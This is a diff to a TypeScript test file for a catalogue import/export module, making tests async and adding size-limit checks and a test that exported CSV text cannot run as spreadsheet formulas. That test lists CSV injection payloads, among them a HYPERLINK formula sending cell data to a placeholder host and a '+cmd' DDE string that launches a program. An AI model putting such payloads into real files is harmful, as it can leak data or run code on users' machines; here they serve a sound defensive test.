@@ -1,4 +1,6 @@
 // @vitest-environment node
+import fs from 'node:fs';
+import path from 'node:path';
 import { afterEach, describe, expect, it } from 'vitest';
 import { tablenames } from '../src/data/schema';
 import { emptyCatalogue, generateCatalogue, upsertRows } from './app';
@@ -6,12 +8,17 @@ import { openCentreDb, type CentreDb } from './db';
 import { exportCatalogue, tableCsv } from './export';
 import { importFolder, runAfterChange, type ImportResult } from './import';
 import { berufeHeader, first, folder, removeTemps, second, tempDir } from './import-fixtures';
+import { fileLimits } from './textfile';
 import { catalogueState } from './version';
 
 afterEach(removeTemps);
 
-function apply(db: CentreDb, files: Record<string, string | Buffer>, now?: Date): ImportResult {
-  const { problems, result } = importFolder(db, folder(files), now);
+async function apply(
+  db: CentreDb,
+  files: Record<string, string | Buffer>,
+  now?: Date,
+): Promise<ImportResult> {
+  const { problems, result } = await importFolder(db, folder(files), now);
   expect(problems).toEqual([]);
   return result!;
 }
@@ -31,9 +38,9 @@ const snapshot = (db: CentreDb) => ({
 });
 
 describe('import', () => {
-  it('applies full states: stamps only what changed, marks what is gone, counts per table', () => {
+  it('applies full states: stamps only what changed, marks what is gone, counts per table', async () => {
     const db = openCentreDb(undefined, emptyCatalogue);
-    const r1 = apply(db, first, new Date('2026-12-22T08:00:00Z'));
+    const r1 = await apply(db, first, new Date('2026-12-22T08:00:00Z'));
     expect(r1.stamp).toBe(20261222080000);
     expect(r1.tables).toEqual({
       base_adressen: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
@@ -52,7 +59,7 @@ describe('import', () => {
       Lehrbeginn: null,
     });
 
-    const r2 = apply(db, second, new Date('2026-12-23T09:30:00Z'));
+    const r2 = await apply(db, second, new Date('2026-12-23T09:30:00Z'));
     expect(r2.tables.base_berufe).toEqual({ added: 1, changed: 1, deleted: 1, unchanged: 1 });
     expect(r2.tables.base_lehrstellen).toEqual({ added: 0, changed: 0, deleted: 0, unchanged: 2 });
     expect(r2.version).toBe(r1.version + 1);
@@ -64,23 +71,28 @@ describe('import', () => {
     });
 
     // the same files again change nothing, not even the version; a removed row that comes back is new
-    const r3 = apply(db, second);
+    const r3 = await apply(db, second);
     expect(r3.changed).toBe(false);
     expect(r3.version).toBe(r2.version);
-    expect(apply(db, first).tables.base_berufe).toEqual({ added: 1, changed: 1, deleted: 1, unchanged: 1 });
+    expect((await apply(db, first)).tables.base_berufe).toEqual({
+      added: 1,
+      changed: 1,
+      deleted: 1,
+      unchanged: 1,
+    });
   });
 
-  it('takes a stamp later than the last import and every row, even when the clock went back', () => {
+  it('takes a stamp later than the last import and every row, even when the clock went back', async () => {
     const db = openCentreDb(undefined, emptyCatalogue);
-    const r1 = apply(db, first, new Date('2026-12-23T10:00:00Z'));
-    const r2 = apply(db, second, new Date('2026-12-20T10:00:00Z'));
+    const r1 = await apply(db, first, new Date('2026-12-23T10:00:00Z'));
+    const r2 = await apply(db, second, new Date('2026-12-20T10:00:00Z'));
     expect(r2.stamp).toBe(20261223100001);
     upsertRows(db, 'base_fields', [{ Zihlmann_ID: 2, Name: 'Kunst' }], 20261231235959);
-    expect(apply(db, first, new Date('2026-12-23T10:00:00Z')).stamp).toBe(20270101000000);
+    expect((await apply(db, first, new Date('2026-12-23T10:00:00Z'))).stamp).toBe(20270101000000);
     expect(r1.stamp).toBe(20261223100000);
   });
 
-  it('export then import changes nothing, and carries a catalogue whole into another server', () => {
+  it('export then import changes nothing, and carries a catalogue whole into another server', async () => {
     const db = openCentreDb(undefined, () => generateCatalogue(0.1, '2026-06-15'));
     upsertRows(db, 'base_info', [
       {
@@ -95,15 +107,71 @@ describe('import', () => {
     const dir = tempDir();
     exportCatalogue(db, dir);
     const before = snapshot(db);
-    const again = importFolder(db, dir);
+    const again = await importFolder(db, dir);
     expect(again.problems).toEqual([]);
     expect(again.result!.changed).toBe(false);
     expect(snapshot(db)).toEqual(before);
 
     const other = openCentreDb(undefined, emptyCatalogue);
-    expect(importFolder(other, dir).problems).toEqual([]);
+    expect((await importFolder(other, dir)).problems).toEqual([]);
     for (const t of tablenames) expect(tableCsv(other, t), t).toEqual(tableCsv(db, t));
   });
+});
+
+it('refuses a file past its size before reading it', async () => {
+  const db = openCentreDb(undefined, emptyCatalogue);
+  const { problems } = await importFolder(db, folder(first), undefined, { ...fileLimits, fileBytes: 200 });
+  expect(problems).toContainEqual({
+    file: 'base_adressen.csv',
+    line: 0,
+    column: 0,
+    message: 'the file is larger than 200 bytes (253 bytes)',
+  });
+  expect(catalogueState(db).version).toBe(1);
+});
+
+it('exports texts a spreadsheet would run as formulas behind an apostrophe, and imports them unchanged', async () => {
+  const db = openCentreDb(undefined, emptyCatalogue);
+  await apply(db, first);
+  const names = [
+    '=HYPERLINK("http://example.invalid/?"&A1,"click")',
+    "+cmd|' /C calc'!A0",
+    '-2+3',
+    '@SUM(A1:A9)',
+    '\tTabulator AG',
+    '\rWagenrücklauf GmbH',
+    "'=schon geschützt",
+    "''+zwei Apostrophe",
+    "'Apostroph am Anfang",
+    "'",
+    'Gärtnerei Rosen AG',
+  ];
+  upsertRows(
+    db,
+    'base_adressen',
+    names.map((Firma, i) => ({ Nr: 100 + i, Firma, Lat: -47.5 })),
+  );
+  const dir = tempDir();
+  exportCatalogue(db, dir);
+  const text = fs.readFileSync(path.join(dir, 'base_adressen.csv'), 'utf8');
+  // no field of the file starts with a formula sign; numbers stay numbers
+  const fields = text.split(/[,\n]/).map((f) => f.replace(/^"/, ''));
+  expect(fields.filter((f) => /^[=+@\t\r]/.test(f) || /^-[^\d]/.test(f))).toEqual([]);
+  expect(text).toContain(`,"'=HYPERLINK(""http:`);
+  expect(text).toContain(',-47.5,');
+
+  const other = openCentreDb(undefined, emptyCatalogue);
+  expect((await importFolder(other, dir)).problems).toEqual([]);
+  const firms = (d: CentreDb) =>
+    d.prepare('SELECT Firma FROM base_adressen WHERE Nr >= 100 ORDER BY Nr').pluck().all();
+  expect(firms(other)).toEqual(names);
+  expect(other.prepare('SELECT DISTINCT Lat FROM base_adressen WHERE Nr >= 100').pluck().all()).toEqual([
+    -47.5,
+  ]);
+  // and again: export then import changes nothing
+  const before = snapshot(db);
+  expect((await importFolder(db, dir)).result!.changed).toBe(false);
+  expect(snapshot(db)).toEqual(before);
 });
 
 it('runs the steps after a change in order; a failing one does not stop the next', async () => {
@@ -188,6 +256,26 @@ describe('files that do not pass', () => {
     ],
     ['text that is no UTF-8', { 'base_berufe.csv': latin1 }, ['base_berufe.csv', 3, 0, /not UTF-8/]],
     [
+      'a field past its size',
+      berufe(`10,A,,,,1,2,R\n11,"${'x'.repeat(fileLimits.fieldChars + 1)}",,,,1,2,R\n`),
+      ['base_berufe.csv', 3, 2, /a field longer than 20000 characters/],
+    ],
+    [
+      'a quoted field past the size of a row, over many lines',
+      berufe(`10,A,,,,1,2,R\n11,B,"${'Zeile\n'.repeat(fileLimits.rowChars / 6 + 1)}",,,1,2,R\n`),
+      ['base_berufe.csv', 3, 3, /a row longer than 100000 characters/],
+    ],
+    [
+      'a line past its size',
+      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.lineBytes)}"}`),
+      ['base_lehrstellen.jsonl', 2, 0, /a line longer than 400000 bytes/],
+    ],
+    [
+      'a JSON text past the size of a field',
+      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.fieldChars + 1)}"}`),
+      ['base_lehrstellen.jsonl', 2, 35, /Lehrbeginn: a field longer than 20000 characters/],
+    ],
+    [
       'a line that is no JSON object',
       offers('[101, 10]'),
       ['base_lehrstellen.jsonl', 2, 0, /not a JSON object/],
@@ -198,11 +286,11 @@ describe('files that do not pass', () => {
       { 'base_fields.csv': first['base_fields.csv'], 'base_fields.jsonl': '{"Zihlmann_ID":1}\n' },
       ['base_fields.jsonl', 0, 0, /a second file for base_fields/],
     ],
-  ])('%s: nothing is written', (_name, files, [file, line, column, message]) => {
+  ])('%s: nothing is written', async (_name, files, [file, line, column, message]) => {
     const db = openCentreDb(undefined, emptyCatalogue);
-    apply(db, first);
+    await apply(db, first);
     const before = snapshot(db);
-    const { problems, result } = importFolder(db, folder({ ...files }));
+    const { problems, result } = await importFolder(db, folder({ ...files }));
     expect(result).toBeNull();
     expect(problems).toHaveLength(1);
     expect(problems[0]).toMatchObject({ file, line, column, message: expect.stringMatching(message) });
